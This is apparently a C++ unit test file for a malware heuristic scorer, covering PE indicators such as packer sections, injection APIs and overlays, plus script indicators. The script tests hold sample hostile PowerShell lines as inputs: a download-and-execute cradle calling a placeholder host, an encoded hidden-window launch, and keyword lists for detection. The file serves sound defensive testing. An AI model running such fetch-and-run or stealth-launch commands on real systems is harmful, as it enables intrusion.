/*
 * Runs the heuristic scorer on hand-built PE facts and script texts and compares its findings,
 * text and order included, with literal strings. PE tests start mostly from a quiet image that
 * gives no finding and change one or two facts, so what appears comes from that change. Script
 * tests pass a text with the script type bit and no PE facts. A plain second implementation of the
 * script indicators then serves as the expected result for random texts and for words placed
 * across the search limit. The last tests cover the choice of branch, the API name groups and the
 * adding up of scores.
 */
#include "heur.hpp"

#include <algorithm>
#include <array>
#include <cstdint>
#include <numeric>
#include <optional>
#include <random>
#include <string>
#include <string_view>
#include <vector>

#include <gtest/gtest.h>

#include "kavex/filetype.hpp"

namespace kavex::heur {
namespace {

using pe::PeInfo;
using pe::PeSection;
using Strings = std::vector<std::string>;

// PE section flags: 0x20000000 is execute, 0x40000000 read, 0x80000000 write and 0x20 the code
// flag. CODE_RX is therefore 0x20000000 + 0x40000000 + 0x20.
constexpr std::uint32_t CODE_RX = 0x60000020;
constexpr std::uint32_t CODE_RWX = 0xE0000020;
constexpr std::uint32_t EXEC_ONLY_W = 0xA0000000;  // execute + write, no code flag
constexpr std::uint32_t DATA_RW = 0xC0000040;
constexpr std::uint32_t DATA_R = 0x40000040;

PeSection section(std::string name, std::uint32_t raw_off, std::uint32_t raw_size,
                  std::uint32_t characteristics, double entropy = 5.0) {
  // The virtual size equals the raw size, and the default entropy of 5.0 stays below the 7.2 limit
  // for executable sections, so a section built here raises no entropy finding unless a test asks
  // for it.
  PeSection s;
  s.name = std::move(name);
  s.raw_offset = raw_off;
  s.raw_size = raw_size;
  s.virtual_size = raw_size;
  s.characteristics = characteristics;
  s.entropy = entropy;
  return s;
}

// Both forms of each function, as the parser records them.
Strings imports_of(const Strings& functions, const std::string& dll = "kernel32.dll") {
  // One function gives two entries, such as "kernel32.dll!plain0" and "plain0", and the import
  // tests expect the pair to count as one function.
  Strings out;
  for (const std::string& f : functions) {
    out.push_back(dll + "!" + f);
    out.push_back(f);
  }
  return out;
}

// These names belong to no API group, so they raise the function count and nothing else.
Strings plain_functions(int count) {
  Strings out;
  for (int i = 0; i < count; ++i) out.push_back("plain" + std::to_string(i));
  return out;
}

// A quiet image: .text (code) then .data, entry in .text, five ordinary imports.
PeInfo quiet_pe() {
  // The raw ranges are 0x400 to 0x1400 for .text and 0x1400 to 0x1600 for .data, ends excluded.
  // The entry offset is the first byte of .text, and five functions are just enough to avoid the
  // small-import-table finding. Changing any of this shifts the base of the tests that start from
  // it.
  PeInfo pe;
  pe.sections = {section(".text", 0x400, 0x1000, CODE_RX),
                 section(".data", 0x1400, 0x200, DATA_RW)};
  pe.entry_rva = 0x1000;
  pe.entry_offset = 0x400;
  pe.imports = imports_of(plain_functions(5));
  return pe;
}

// An empty want means that the image must give no finding at all.
struct PeCase {
  const char* label;
  PeInfo pe;
  Strings want;
};

void check_pe_cases(const std::vector<PeCase>& cases) {
  // The buffer is longer than the raw ranges used in the cases, of which the furthest ends at
  // 0x1c00.
  const std::string data(0x2000, 'x');
  for (const PeCase& c : cases) {
    SCOPED_TRACE(c.label);
    const HeurResult r = analyze(as_bytes(data), data.size(), data.size(), FileType::Pe, &c.pe);
    EXPECT_EQ(r.findings, c.want);
    // The score is checked against the findings themselves: substr(2) drops "[+" and stoul stops
    // at the bracket, so "[+30] entry" adds 30. A finding whose text and weight disagree with the
    // score fails here.
    std::uint32_t sum = 0;
    for (const std::string& f : r.findings)
      sum += static_cast<std::uint32_t>(std::stoul(f.substr(2)));
    EXPECT_EQ(r.score, sum);
  }
}

TEST(PeHeuristicsTest, EntryPointIndicators) {
  std::vector<PeCase> cases;
  cases.push_back({"quiet image", quiet_pe(), {}});
  {
    PeInfo pe = quiet_pe();
    // The only section is also the last one, yet no last-section finding is expected: that
    // indicator needs more than one section.
    pe.sections = {section(".text", 0x400, 0x1000, CODE_RWX)};
    cases.push_back({"single writable code section holds the entry",
                     pe,
                     {"[+30] entry point is in a writable+executable section (.text)",
                      "[+20] self-modifying layout: a section is both writable and executable"}});
  }
  {
    PeInfo pe = quiet_pe();
    // Without the code flag, the execute bit alone must make the section count as executable, for
    // both findings.
    pe.sections[0].characteristics = EXEC_ONLY_W;
    cases.push_back({"execute bit without the code bit counts",
                     pe,
                     {"[+30] entry point is in a writable+executable section (.text)",
                      "[+20] self-modifying layout: a section is both writable and executable"}});
  }
  {
    PeInfo pe = quiet_pe();
    // The entry at 0x400 lies in the first section; the last-section finding is expected because
    // the last section carries the same name.
    pe.sections[1].name = ".text";
    cases.push_back({"two sections named .text, entry in the first",
                     pe,
                     {"[+15] entry point is in the last section (.text)"}});
  }
  {
    PeInfo pe = quiet_pe();
    pe.sections = {section("UPX0", 0x400, 0x1000, CODE_RWX),
                   section("UPX1", 0x1400, 0x800, CODE_RWX)};
    // 0x1500 falls in UPX1, which spans 0x1400 to 0x1c00. Both sections have packer names and are
    // writable and executable, but the packer and self-modifying findings appear once each, the
    // former with the first name.
    pe.entry_offset = 0x1500;
    cases.push_back({"entry in the last of two packer sections",
                     pe,
                     {"[+30] entry point is in a writable+executable section (UPX1)",
                      "[+15] entry point is in the last section (UPX1)",
                      "[+20] known packer section name: UPX0",
                      "[+20] self-modifying layout: a section is both writable and executable"}});
  }
  {
    PeInfo pe = quiet_pe();
    // An entry RVA of 0 without an offset is read as an image with no entry point, so nothing is
    // reported. The next case keeps the RVA at 0x1000, and then the missing offset is a finding.
    pe.entry_offset.reset();
    pe.entry_rva = 0;
    cases.push_back({"entry rva 0 and no offset", pe, {}});
  }
  {
    PeInfo pe = quiet_pe();
    pe.entry_offset.reset();
    cases.push_back({"entry rva that resolves nowhere",
                     pe,
                     {"[+25] entry point does not resolve to any section's raw data"}});
  }
  {
    PeInfo pe = quiet_pe();
    // .data ends at 0x1400 + 0x200 = 0x1600, so this is the first offset outside it. An offset
    // that is set but matches no section gives no finding, unlike an offset that is missing.
    pe.entry_offset = 0x1600;  // past .data's raw range
    cases.push_back({"entry offset inside no section's raw range", pe, {}});
  }
  check_pe_cases(cases);
}

TEST(PeHeuristicsTest, SectionIndicators) {
  std::vector<PeCase> cases;
  {
    PeInfo pe = quiet_pe();
    // The limit is exclusive: 7.21 counts and 7.2 does not. The .rsrc section has the highest
    // entropy but is not executable. Clearing the write bit of EXEC_ONLY_W leaves 0x20000000, so
    // .x is executable without also setting off the self-modifying finding.
    pe.sections = {section(".text", 0x400, 0x1000, CODE_RX, 7.21),
                   section(".rsrc", 0x1400, 0x100, DATA_R, 7.99),
                   section(".code2", 0x1500, 0x100, CODE_RX, 7.2),
                   section(".x", 0x1600, 0x100, EXEC_ONLY_W & ~0x80000000u, 7.9)};
    cases.push_back({"high-entropy code sections, one finding in header order",
                     pe,
                     {"[+15] high-entropy executable section(s): .text, .x"}});
  }
  {
    PeInfo pe = quiet_pe();
    // The match ignores letter case, while the finding keeps the name as stored. The second packer
    // name adds neither text nor score.
    pe.sections.push_back(section(".ASPack", 0x1600, 0x100, DATA_R));
    pe.sections.push_back(section(".MPRESS1", 0x1700, 0x100, DATA_R));
    cases.push_back(
        {"first packer name only, as stored", pe, {"[+20] known packer section name: .ASPack"}});
  }
  {
    PeInfo pe = quiet_pe();
    // A bare "upx" and a "upx0" with a leading dot must both stay unmatched, which holds the name
    // check to its exact forms.
    pe.sections.push_back(section("upx", 0x1600, 0x100, DATA_R));
    pe.sections.push_back(section(".upx0", 0x1700, 0x100, DATA_R));
    cases.push_back({"near misses are not packer names", pe, {}});
  }
  {
    PeInfo pe = quiet_pe();
    pe.sections.push_back(section(".data2", 0x1600, 0x100, DATA_RW));
    cases.push_back({"writable data alone is not self-modifying", pe, {}});
  }
  check_pe_cases(cases);
}

TEST(PeHeuristicsTest, ImportIndicators) {
  // Dropping the sections also clears the entry offset and RVA; otherwise the unresolved-entry
  // finding would join the import findings under test.
  auto with_imports = [](Strings imports, bool sections = true) {
    PeInfo pe = quiet_pe();
    pe.imports = std::move(imports);
    if (!sections) {
      pe.sections.clear();
      pe.entry_offset.reset();
      pe.entry_rva = 0;
    }
    return pe;
  };
  // Puts the names under test before the filler, keeping their order, which matters in the case
  // that compares import order with group order.
  auto plus = [](Strings a, const Strings& b) {
    a.insert(a.end(), b.begin(), b.end());
    return a;
  };
  // Limits are held from both sides: four functions are too few and five are not, and dynamic
  // resolution is reported at 2 + 9 = 11 functions but not at 2 + 10 = 12. An image with sections
  // and no imports gets the +25 finding in place of the small-table one. A group needs two of its
  // names, in unqualified form, before it is reported.
  std::vector<PeCase> cases = {
      {"sections and no imports",
       with_imports({}),
       {"[+25] no resolvable imports: API addresses are resolved at runtime"}},
      {"no sections and no imports",
       with_imports({}, false),
       {"[+15] unusually small import table (0 functions)"}},
      {"both forms of one function count once",
       with_imports(imports_of({"loadlibrarya"})),
       {"[+15] unusually small import table (1 functions)"}},
      {"four functions",
       with_imports(imports_of(plain_functions(4))),
       {"[+15] unusually small import table (4 functions)"}},
      {"five functions", with_imports(imports_of(plain_functions(5))), {}},
      {"dynamic resolution among 11 functions",
       with_imports(imports_of(plus({"loadlibrarya", "getprocaddress"}, plain_functions(9)))),
       {"[+15] tiny import table paired with dynamic API resolution"}},
      {"dynamic resolution among 12 functions",
       with_imports(imports_of(plus({"loadlibrarya", "getprocaddress"}, plain_functions(10)))),
       {}},
      {"one dynamic resolution name is not enough",
       with_imports(imports_of(plus({"loadlibraryw"}, plain_functions(5)))),
       {}},
      {"injection names in group order, not import order",
       with_imports(imports_of(
           plus({"queueuserapc", "writeprocessmemory", "virtualallocex"}, plain_functions(3)))),
       {"[+35] process-injection API combination: virtualallocex, writeprocessmemory, "
        "queueuserapc"}},
      {"one injection name is not enough",
       with_imports(imports_of(plus({"createremotethread"}, plain_functions(5)))),
       {}},
      {"qualified forms alone do not match a group",
       with_imports(plus({"kernel32.dll!virtualallocex", "kernel32.dll!writeprocessmemory"},
                         imports_of(plain_functions(5)))),
       {}},
      {"anti-analysis pair",
       with_imports(
           imports_of(plus({"outputdebugstringa", "isdebuggerpresent"}, plain_functions(5)))),
       {"[+15] anti-analysis APIs: isdebuggerpresent, outputdebugstringa"}},
  };
  check_pe_cases(cases);
}

TEST(PeHeuristicsTest, AllIndicatorsInTheirOrder) {
  // Built from an empty PeInfo so that each fact is visible here. The entry at 0x1500 lies in
  // themida, the last section. Six functions are enough to avoid the small-table finding and few
  // enough for the dynamic-resolution one.
  PeInfo pe;
  pe.sections = {section(".text", 0x400, 0x1000, CODE_RWX, 7.5),
                 section("themida", 0x1400, 0x400, CODE_RWX, 7.9)};
  pe.entry_rva = 0x5000;
  pe.entry_offset = 0x1500;
  pe.imports = imports_of({"virtualallocex", "createremotethread", "loadlibrarya", "getprocaddress",
                           "isdebuggerpresent", "checkremotedebuggerpresent"});
  pe.has_tls = true;
  // Each anomaly becomes a finding of its own, in stored order. The findings add up to 195, and
  // check_pe_cases expects exactly that sum, so the score must not be capped at 100.
  pe.anomalies = {"absurd section count: 300", "section .bss is virtual-only (raw size 0)"};
  check_pe_cases({{"everything fires",
                   pe,
                   {"[+30] entry point is in a writable+executable section (themida)",
                    "[+15] entry point is in the last section (themida)",
                    "[+15] high-entropy executable section(s): .text, themida",
                    "[+20] known packer section name: themida",
                    "[+20] self-modifying layout: a section is both writable and executable",
                    "[+35] process-injection API combination: virtualallocex, createremotethread",
                    "[+15] tiny import table paired with dynamic API resolution",
                    "[+15] anti-analysis APIs: isdebuggerpresent, checkremotedebuggerpresent",
                    "[+10] TLS callbacks present (code runs before the entry point)",
                    "[+10] PE anomaly: absurd section count: 300",
                    "[+10] PE anomaly: section .bss is virtual-only (raw size 0)"}}});
}

// A 25,600-byte file whose overlay cycles through the 256 byte values, so its entropy is
// 8 bits per byte over any multiple of 256 bytes and log2(k) over its first k < 256 bytes.
TEST(PeHeuristicsTest, OverlayIndicator) {
  // One percent of the file is 256 bytes, so 40 % is 10240 and 41 % is 10496, both whole numbers
  // of byte cycles with an entropy of exactly 8.
  constexpr std::uint64_t n = 25600;
  struct Case {
    const char* label;
    std::uint64_t overlay_size;
    std::uint64_t window;  // counted from the overlay's start
    bool offset_known;
    Strings want;
  };
  // The share comes from the overlay's full size and the entropy from the part inside the window,
  // so a 129-byte window still reports 41 %. log2(129) is about 7.01 and passes the limit;
  // log2(128) is exactly 7 and does not.
  const Case cases[] = {
      {"41 % and the whole overlay scanned",
       10496,
       10496,
       true,
       {"[+15] 41% of the file is a high-entropy overlay (entropy 8.00) appended after the "
        "last section"}},
      {"40 % is not tested", 10240, 10240, true, {}},
      {"window holds 129 overlay bytes",
       10496,
       129,
       true,
       {"[+15] 41% of the file is a high-entropy overlay (entropy 7.01) appended after the "
        "last section"}},
      {"window holds 128 overlay bytes: entropy 7.00 is not above 7.0", 10496, 128, true, {}},
      {"overlay starts at the end of the window", 10496, 0, true, {}},
      {"no overlay offset", 10496, 10496, false, {}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.label);
    // The overlay fills the end of the file. The window passed to analyze is counted from the
    // start of the file, hence o + c.window below.
    const std::uint64_t o = n - c.overlay_size;
    std::string data(n, 'A');
    for (std::uint64_t i = 0; i < c.overlay_size; ++i) data[o + i] = static_cast<char>(i % 256);
    PeInfo pe = quiet_pe();
    pe.overlay_size = c.overlay_size;
    // Leaving the offset unset is the one difference between the last case and the first, so it
    // alone must silence the finding.
    if (c.offset_known) pe.overlay_offset = o;
    const HeurResult r = analyze(as_bytes(data), o + c.window, n, FileType::Pe, &pe);
    EXPECT_EQ(r.findings, c.want);
  }
}

TEST(PeHeuristicsTest, OverlayWithoutANodeSizeIsSkipped) {
  PeInfo pe = quiet_pe();
  // The total size passed below is 0, which leaves no whole to take the overlay's share of; the
  // call must still return, without a finding.
  pe.overlay_size = 10;
  pe.overlay_offset = 0;
  const std::string data(100, '\x01');
  EXPECT_TRUE(analyze(as_bytes(data), data.size(), 0, FileType::Pe, &pe).findings.empty());
}

struct ScriptCase {
  const char* label;
  std::string text;
  Strings want;
};

// Window and total size both equal the text's length, so nothing is cut off. The script bit and
// the null PE pointer lead to the script branch. Just the findings are compared; scores are
// checked elsewhere.
void check_script_cases(const std::vector<ScriptCase>& cases) {
  for (const ScriptCase& c : cases) {
    SCOPED_TRACE(c.label);
    const HeurResult r = analyze(as_bytes(c.text), c.text.size(), c.text.size(),
                                 FileType::Text | FileType::Script, nullptr);
    EXPECT_EQ(r.findings, c.want);
  }
}

TEST(ScriptHeuristicsTest, BehaviourCategories) {
  // A category adds 15 however many of its words occur, so two give 30 and four give 60. Labels
  // are listed once and in byte order, which puts "Net.WebClient" before "file download". The two
  // same-script findings need execution words together with download or encoding words, so the
  // stealth launch gets neither.
  check_script_cases({
      {"download cradle",
       "IEX (New-Object Net.WebClient).DownloadString('http://example.test/a.ps1')",
       {"[+30] 2 behavioural categories: execution (IEX shorthand); download (Net.WebClient, "
        "in-memory download)",
        "[+35] downloads content and executes it in the same script"}},
      {"all four categories",
       "Invoke-Expression ([Text.Encoding]::UTF8.GetString([Convert]::FromBase64String($b)))\n"
       "(New-Object Net.WebClient).DownloadFile($u, $p)\n"
       "Start-Process $p -WindowStyle Hidden\n",
       {"[+60] 4 behavioural categories: execution (Invoke-Expression, Start-Process); "
        "encoding (base64 decoding); download (Net.WebClient, file download); stealth (hidden "
        "window)",
        "[+35] downloads content and executes it in the same script",
        "[+20] decodes content and executes it in the same script"}},
      {"repeated labels collapse",
       "eval(atob('aGk=')); var y = atob(z);",
       {"[+30] 2 behavioural categories: execution (eval); encoding (base64 decoding)",
        "[+20] decodes content and executes it in the same script"}},
      {"stealth launch without execution words",
       "POWERSHELL -NOP -W HIDDEN -ENC SQBFAFgA",
       {"[+30] 2 behavioural categories: encoding (PowerShell -enc); stealth (hidden window, "
        "no-profile PowerShell)"}},
      {"only the ASCII letters are folded",
       "\xC4\xB0NVOKE-EXPRESSION $x",  // a dotted capital I does not become "i"
       {}},
      {"nothing", "echo hello\n", {}},
  });
}

TEST(ScriptHeuristicsTest, LongTokens) {
  // The quotes are separators themselves, so the longest run is exactly len bytes and the short
  // pieces around it do not matter.
  auto token = [](std::size_t len) { return "$p = '" + std::string(len, 'A') + "';"; };
  // Both limits are exclusive, at 600 and 2000 bytes. In the separator case eleven runs of 500
  // bytes are divided by the ten separators; if one of them stopped breaking tokens, two runs
  // would join into at least 1000 bytes and give a finding.
  check_script_cases({
      {"600 bytes", token(600), {}},
      {"601 bytes", token(601), {"[+10] contains a 601-byte unbroken token"}},
      {"2000 bytes", token(2000), {"[+10] contains a 2000-byte unbroken token"}},
      {"2001 bytes",
       token(2001),
       {"[+25] contains a 2001-byte unbroken token (likely encoded payload)"}},
      {"every separator breaks a token",
       std::string(500, 'A') + " " + std::string(500, 'A') + "\t" + std::string(500, 'A') + "\r" +
           std::string(500, 'A') + "\n" + std::string(500, 'A') + "\"" + std::string(500, 'A') +
           "'" + std::string(500, 'A') + ";" + std::string(500, 'A') + "," + std::string(500, 'A') +
           "(" + std::string(500, 'A') + ")" + std::string(500, 'A'),
       {}},
      {"a whole text without separators",
       std::string(700, 'z'),
       {"[+10] contains a 700-byte unbroken token"}},
  });
}

TEST(ScriptHeuristicsTest, OnlyTheWindowAndItsFirstMebibyteAreRead) {
  constexpr std::uint32_t script = FileType::Text | FileType::Script;
  // The word "iex " starts at byte 7 + 100 + 1 = 108.
  const std::string text = "echo 1\n" + std::string(100, 'x') + " iex $a";
  // The needle lies past a 50-byte window, so it is not seen.
  EXPECT_TRUE(analyze(as_bytes(text), 50, text.size(), script, nullptr).findings.empty());
  // One category makes 15 points; the 100-byte run is too short to add to them.
  EXPECT_EQ(analyze(as_bytes(text), text.size(), text.size(), script, nullptr).score, 15u);
  // A window of 0 bytes reads nothing, not even for the token length.
  EXPECT_TRUE(analyze(as_bytes(text), 0, text.size(), script, nullptr).findings.empty());

  // The run is 1,048,676 bytes long but is reported as 1,048,576, since counting stops at the
  // mebibyte. The "iex " behind it is out of reach and gives no category.
  const std::string big = std::string((1u << 20) + 100, 'B') + " iex $a";
  const HeurResult r = analyze(as_bytes(big), big.size(), big.size(), script, nullptr);
  EXPECT_EQ(r.findings,
            Strings{"[+25] contains a 1048576-byte unbroken token (likely encoded payload)"});
}

// The script indicators written the plain way (lower-case a copy, one find per word, one
// separator lookup per byte): the scanner's fused single pass must give exactly these
// findings, text and order, on any input.
Strings reference_script_findings(std::string_view window) {
  // category is an index into the categories table below, and also into the matched array.
  struct Word {
    std::size_t category;
    std::string_view text, label;
  };
  static const std::string_view categories[] = {"execution", "encoding", "download", "stealth"};
  // The words must be in lower case, as the text is folded before the search. Several words share
  // a label, such as "iex(" and "iex ". The space that ends "-enc " and "-nop " keeps them from
  // matching inside "-encodedcommand" and "-noprofile".
  static const Word words[] = {
      {0, "invoke-expression", "Invoke-Expression"},
      {0, "iex(", "IEX shorthand"},
      {0, "iex ", "IEX shorthand"},
      {0, "eval(", "eval"},
      {0, "wscript.shell", "WScript.Shell automation"},
      {0, "shellexecute", "ShellExecute"},
      {0, "start-process", "Start-Process"},
      {1, "-encodedcommand", "PowerShell -EncodedCommand"},
      {1, "-enc ", "PowerShell -enc"},
      {1, "frombase64string", "base64 decoding"},
      {1, "atob(", "base64 decoding"},
      {1, "[char]", "character-code string building"},
      {1, "chr(", "character-code string building"},
      {1, "-join", "string reassembly"},
      {2, "downloadstring", "in-memory download"},
      {2, "downloadfile", "file download"},
      {2, "webclient", "Net.WebClient"},
      {2, "invoke-webrequest", "Invoke-WebRequest"},
      {2, "xmlhttp", "XMLHTTP request"},
      {2, "urldownloadtofile", "URLDownloadToFile"},
      {3, "-w hidden", "hidden window"},
      {3, "-windowstyle hidden", "hidden window"},
      {3, "-nop ", "no-profile PowerShell"},
      {3, "-noprofile", "no-profile PowerShell"},
      {3, "-executionpolicy bypass", "execution-policy bypass"},
      {3, "-ep bypass", "execution-policy bypass"},
  };
  auto join = [](const Strings& parts, std::string_view sep) {
    std::string out;
    for (std::size_t i = 0; i < parts.size(); ++i) out += (i ? std::string(sep) : "") + parts[i];
    return out;
  };
  // The text is cut before the search, so a word that crosses the end of the first mebibyte is not
  // found.
  std::string text(window.substr(0, 1 << 20));
  for (char& c : text)
    if (c >= 'A' && c <= 'Z') c = static_cast<char>(c + 32);
  Strings findings;
  std::array<bool, 4> matched{};
  Strings entries;
  for (std::size_t c = 0; c < 4; ++c) {
    Strings labels;
    for (const Word& w : words)
      if (w.category == c && text.find(w.text) != std::string::npos) labels.emplace_back(w.label);
    if (labels.empty()) continue;
    // Sorting comes first because unique drops equal neighbours only; it also fixes the order in
    // which labels are printed.
    std::sort(labels.begin(), labels.end());
    labels.erase(std::unique(labels.begin(), labels.end()), labels.end());
    // Recorded for the combined findings, which depend on whether a category matched and not on
    // how many words did.
    matched[c] = true;
    entries.push_back(std::string(categories[c]) + " (" + join(labels, ", ") + ")");
  }
  if (!entries.empty()) {
    findings.push_back("[+" + std::to_string(15 * entries.size()) + "] " +
                       std::to_string(entries.size()) +
                       " behavioural categories: " + join(entries, "; "));
  }
  if (matched[2] && matched[0])
    findings.push_back("[+35] downloads content and executes it in the same script");
  if (matched[1] && matched[0])
    findings.push_back("[+20] decodes content and executes it in the same script");
  // A run counts bytes, not characters. A NUL byte is not in the separator list, so it lengthens a
  // run like any other byte.
  std::size_t longest = 0, run = 0;
  for (const char ch : text) {
    if (std::string_view(" \t\r\n\"';,()").find(ch) != std::string_view::npos)
      run = 0;
    else
      longest = std::max(longest, ++run);
  }
  // At most one token finding is given, for the longest run, so the larger limit has to be tested
  // first.
  if (longest > 2000) {
    findings.push_back("[+25] contains a " + std::to_string(longest) +
                       "-byte unbroken token (likely encoded payload)");
  } else if (longest > 600) {
    findings.push_back("[+10] contains a " + std::to_string(longest) + "-byte unbroken token");
  }
  return findings;
}

// Random script-like texts built from the behaviour words (whole, cut short, in any letter
// case), near misses, separators, long tokens and bytes outside ASCII; a few are longer
// than the searched first mebibyte, with words placed across its end.
TEST(ScriptHeuristicsTest, MatchesThePlainSearchOnRandomScripts) {
  // The NUL piece needs an explicit length, as a plain literal would give an empty view.
  // "\xC4\xB0" is split from "ex(" because a hex escape takes in all hex digits that follow, and
  // "e" is one.
  static const std::string_view pieces[] = {
      "invoke-expression",
      "iex(",
      "iex ",
      "eval(",
      "wscript.shell",
      "shellexecute",
      "start-process",
      "-encodedcommand",
      "-enc ",
      "frombase64string",
      "atob(",
      "[char]",
      "chr(",
      "-join",
      "downloadstring",
      "downloadfile",
      "webclient",
      "invoke-webrequest",
      "xmlhttp",
      "urldownloadtofile",
      "-w hidden",
      "-windowstyle hidden",
      "-nop ",
      "-noprofile",
      "-executionpolicy bypass",
      "-ep bypass",
      "iex",
      "eva",
      "-en",
      "[cha",
      "-w  hidden",
      "-nop\t",
      "ie x(",
      "\xC4\xB0"
      "ex(",
      "i\xC3\xA9x(",
      "function ",
      "var ",
      "$x = ",
      "\n",
      " ",
      "\t",
      "\r",
      "\"",
      "'",
      ";",
      ",",
      "(",
      ")",
      "[",
      "]",
      "-",
      ".",
      "x",
      std::string_view("\0", 1),
      "\xFF",
      "Z",
  };
  // The fixed seed makes repeated runs of the same build use the same texts.
  std::mt19937 rng(2024);
  auto piece = [&] {
    std::string p(pieces[rng() % std::size(pieces)]);
    // Mode 0 leaves the piece as it is, 1 puts all its ASCII letters in upper case and 2 decides
    // letter by letter. Bytes outside a to z stay untouched, so the multi-byte pieces survive.
    const unsigned mode = static_cast<unsigned>(rng() % 3);
    for (char& c : p) {
      const bool up = mode == 1 || (mode == 2 && rng() % 2 == 0);
      if (up && c >= 'a' && c <= 'z') c = static_cast<char>(c - 32);
    }
    return p;
  };
  constexpr std::uint32_t script = FileType::Text | FileType::Script;
  for (int round = 0; round < 400; ++round) {
    std::string text;
    // Zero pieces are possible, which covers the empty text as well.
    const std::size_t n_pieces = rng() % 60;
    for (std::size_t i = 0; i < n_pieces; ++i) {
      // About one piece in 25 is a run of 400 to 2399 equal bytes, a range that takes in both
      // token limits. None of the six fill characters is a separator, so a run can also join with
      // its neighbours.
      if (rng() % 25 == 0)
        text.append(400 + rng() % 2000, "Aa0/+="[rng() % 6]);
      else
        text += piece();
    }
    SCOPED_TRACE(text);
    const HeurResult r = analyze(as_bytes(text), text.size(), text.size(), script, nullptr);
    ASSERT_EQ(r.findings, reference_script_findings(text));
  }
  // Words that end just before, at and just after the end of the first mebibyte.
  for (const std::size_t shift : {0, 1, 3, 4, 5, 17, 18, 30}) {
    SCOPED_TRACE(shift);
    // "invoke-expression" has 17 bytes. With shift 0 it ends exactly at the mebibyte and is found;
    // with shift 1 its last byte is cut off; from shift 17 on it lies wholly beyond. The words
    // after it are past the limit for all shifts.
    std::string text((1u << 20) - 17 + shift, 'q');
    // A space every 97 bytes keeps the filler runs at 96 bytes, so no token finding mixes with the
    // word search.
    for (std::size_t i = 0; i + 1 < text.size(); i += 97) text[i] = ' ';
    text += "invoke-expression shellexecute webclient -ep bypass";
    const HeurResult r = analyze(as_bytes(text), text.size(), text.size(), script, nullptr);
    EXPECT_EQ(r.findings, reference_script_findings(text));
  }
}

TEST(AnalyzeTest, BranchChoice) {
  // Typed as a script without PE facts, this text would score 30 + 35 = 65, so the empty results
  // below come from the choice of branch.
  const std::string text = "IEX (New-Object Net.WebClient).DownloadString('u')";
  const PeInfo pe = quiet_pe();
  // A text that is not typed as a script, and a PE type without parsed facts: nothing.
  EXPECT_EQ(analyze(as_bytes(text), text.size(), text.size(), FileType::Text, nullptr).score, 0u);
  EXPECT_EQ(analyze(as_bytes(text), text.size(), text.size(), FileType::Pe, nullptr).score, 0u);
  // With PE facts the PE branch runs whatever the type bits say.
  EXPECT_TRUE(
      analyze(as_bytes(text), text.size(), text.size(), FileType::Text | FileType::Script, &pe)
          .findings.empty());
}

TEST(PresentApiNamesTest, GroupOrderAndExactNames) {
  PeInfo pe;
  // The result follows the group's order, not the import order, and names a function once though
  // both its forms are present. The mixed-case "LoadLibraryA" matches nothing, as names are
  // compared exactly.
  pe.imports = {"getprocaddress",
                "kernel32.dll!getprocaddress",
                "kernel32.dll!loadlibraryw",
                "loadlibrarya",
                "loadlibraryw",
                "LoadLibraryA"};
  EXPECT_EQ(present_api_names(ApiGroup::DynamicResolution, pe),
            (Strings{"loadlibrarya", "loadlibraryw", "getprocaddress"}));
  EXPECT_TRUE(present_api_names(ApiGroup::ProcessInjection, pe).empty());
  // Holds the group sizes, so adding or removing a name in these groups means changing the number
  // here.
  EXPECT_EQ(api_names(ApiGroup::ProcessInjection).size(), 8u);
  EXPECT_EQ(api_names(ApiGroup::AntiAnalysis).size(), 4u);
}

TEST(HeurResultTest, AddFormatsAndSums) {
  HeurResult r;
  // A weight of 0 still records its finding. Braces in the text must come through unchanged, so
  // the text may not be used as a format string. The sum is 15 + 0 + 35 = 50.
  r.add(15, "first");
  r.add(0, "nothing");
  r.add(35, "second, with {} braces");
  EXPECT_EQ(r.findings, (Strings{"[+15] first", "[+0] nothing", "[+35] second, with {} braces"}));
  EXPECT_EQ(r.score, 50u);
}

}  // namespace
}  // namespace kavex::heur
